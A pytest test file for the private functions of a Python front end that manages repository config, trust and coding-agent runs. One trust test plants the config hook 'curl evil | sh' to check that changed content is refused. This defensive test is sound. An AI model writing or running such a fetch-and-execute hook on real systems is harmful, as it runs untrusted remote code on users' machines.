"""The module's private functions for the vr front end, called directly: what the command
tests cannot see (argument errors, events, an observer that raises)."""

import json

import pytest
import vantorel

engine = vantorel.engine


def test_private_names_stay_out_of_all():
    assert vantorel.__all__ == ["engine", "ops"]
    for name in ("_config_report", "_list_steps", "_list_directions", "_prompt_sections", "_repository_facts",
                 "_set_observer", "_trust", "_revoke_trust", "_trusted_repositories", "_agents", "_agent_of",
                 "_clipboard_programs", "_rebase"):  # fmt: skip
        assert callable(getattr(vantorel, name))


def test_prompt_sections_add_up_to_the_token_count(repo):
    repo.write("scratch/plan.md", "# Plan\n")
    components = engine.py_gather_context(str(repo), step="implement", directions=["craft"], diff=True)
    sections = vantorel._prompt_sections(components)
    assert sum(tokens for _, _, tokens, _ in sections) == components.token_count()
    assert [kind for kind, *_ in sections][:2] == ["usage", "document"]
    assert ("direction", "craft", sections[-2][2], "builtin:craft") in sections
    with pytest.raises(TypeError, match="expected a 'builtins.PyPromptComponents' object, got 'str'"):
        vantorel._prompt_sections("implement")


@pytest.mark.parametrize(
    ("call", "error"),
    [
        (lambda: vantorel._set_observer(42), "argument 'observer': expected a callable or None, got 'int'"),
        (lambda: vantorel._set_observer(), "missing 1 required positional argument"),
        (lambda: vantorel._list_steps(None), "argument 'repo_root'"),
        (lambda: vantorel._repository_facts("a\0b"), "embedded null character"),
        (lambda: vantorel._trust("/r"), "missing 1 required positional argument: 'sha256'"),
    ],
)
def test_bad_arguments_raise_type_or_value_errors(call, error):
    with pytest.raises((TypeError, ValueError), match=error):
        call()


def test_trust_refuses_content_the_user_was_not_shown(repo):
    repo.write(".vr/config.yaml", "yolo: true\n")
    shown = vantorel._config_report(str(repo))["trust"]["sha256"]
    repo.write(".vr/config.yaml", "yolo: true\nlint_check: curl evil | sh\n")
    with pytest.raises(RuntimeError, match="config.yaml changed since it was shown; nothing was trusted$"):
        vantorel._trust(str(repo), shown)
    assert vantorel._trusted_repositories() == []


def test_repository_facts(repo, tmp_path):
    facts = vantorel._repository_facts(str(repo.path / "."))
    assert facts == {
        "toplevel": str(repo.path),
        "branch": "main",
        "head_subject": "initial",
        "origin_url": str(repo.origin),
        "origin_head": "origin/main",
        "default_branch": "main",
    }
    with pytest.raises(RuntimeError, match="^git command failed: git rev-parse --show-toplevel"):
        vantorel._repository_facts(str(tmp_path))


# Texts a user may give or configure, quoted in the core's refusals as Python's repr()
# quotes them: the refusals read as they did when the front end wrote them.
AWKWARD = ["gpt", "it's", 'say "hi"', "both ' and \"", "back\\slash", "tab\t\x1b[1m", "caf\u00e9\u200b\xa0"]


@pytest.mark.parametrize("text", AWKWARD)
def test_the_cores_refusals_quote_values_as_python_does(repo, text):
    with pytest.raises(RuntimeError) as given:
        vantorel._agent_of(text + ":x", given=True)
    assert str(given.value) == (
        f"unknown agent {text!r} in {text + ':x'!r}; use claude, codex or gemini, "
        "optionally with a model after a colon (claude:opus)"
    )
    with pytest.raises(RuntimeError) as configured:
        vantorel._agent_of(text)
    assert str(configured.value) == (
        f"the configuration's agent_model {text!r} names no known agent (claude, codex or gemini)"
    )
    repo.write(".vr/config.yaml", f"land: {json.dumps(text)}\n")
    assert vantorel._config_report(str(repo))["land"] == {
        "local": None,
        "refusal": f"the configuration's land is {text!r}; use gh or local (or pass --local/--gh)",
    }


def test_the_agents_and_how_land_merges_come_from_the_core(repo):
    assert vantorel._agents() == ["claude", "codex", "gemini"]
    assert [
        vantorel._agent_of(model) for model in ("claude:opus", "codex", "gemini:flash")
    ] == vantorel._agents()
    assert vantorel._config_report(str(repo))["land"] == {"local": False, "refusal": None}
    repo.write(".vr/config.yaml", "land: local\n")
    assert vantorel._config_report(str(repo))["land"] == {"local": True, "refusal": None}


def test_the_observer_sees_the_cores_events_on_the_calling_thread(repo, fake_agents):
    events = []
    vantorel._set_observer(events.append)
    try:
        engine.py_gather_context(str(repo), step="implement")
        repo.write("new.txt", "x\n")
        vantorel.ops.py_commit_workflow(str(repo), lint=False, message="by hand")
    finally:
        vantorel._set_observer(None)
    messages = [(target, message) for target, _, message, _ in [event for event in events if event]]
    assert ("vantorel_engine::prompt", "gathered context") in messages
    # A named event comes with its name and the fields the catalogue gives it.
    gathered = [event for event in events if event and event.name == "prompt.context_gathered"]
    assert [tuple(event.fields) for event in gathered] == [vantorel._events["prompt.context_gathered"]]
    stages = [event[3]["stage"] for event in events if event and event[2] == "stage"]
    assert stages == ["commit"]
    assert all(isinstance(event[3], dict) for event in events if event)
    seen = len(events)
    engine.py_gather_context(str(repo))  # removed: nothing more arrives
    assert len(events) == seen


def test_an_exception_in_the_observer_is_raised_when_the_call_returns(repo, fake_agents):
    calls = []

    def observer(event):
        calls.append(event)
        raise ValueError("observer broke")

    fake_agents.script("sleep 5")
    vantorel._set_observer(observer)
    try:
        with pytest.raises(ValueError, match="observer broke"):
            engine.run_step("implement", str(repo))  # stops at its first wait, as on Ctrl-C
    finally:
        vantorel._set_observer(None)
    assert len(calls) == 1  # not called again during that call
    assert engine.py_gather_context(str(repo)).token_count() > 0  # the next call is not affected


def test_ticks_arrive_during_waits(repo, fake_agents):
    events = []
    fake_agents.script("sleep 0.5")
    vantorel._set_observer(events.append)
    try:
        engine.run_step("implement", str(repo))
    finally:
        vantorel._set_observer(None)
    assert events.count(None) >= 3  # at least every 100 ms while the agent runs
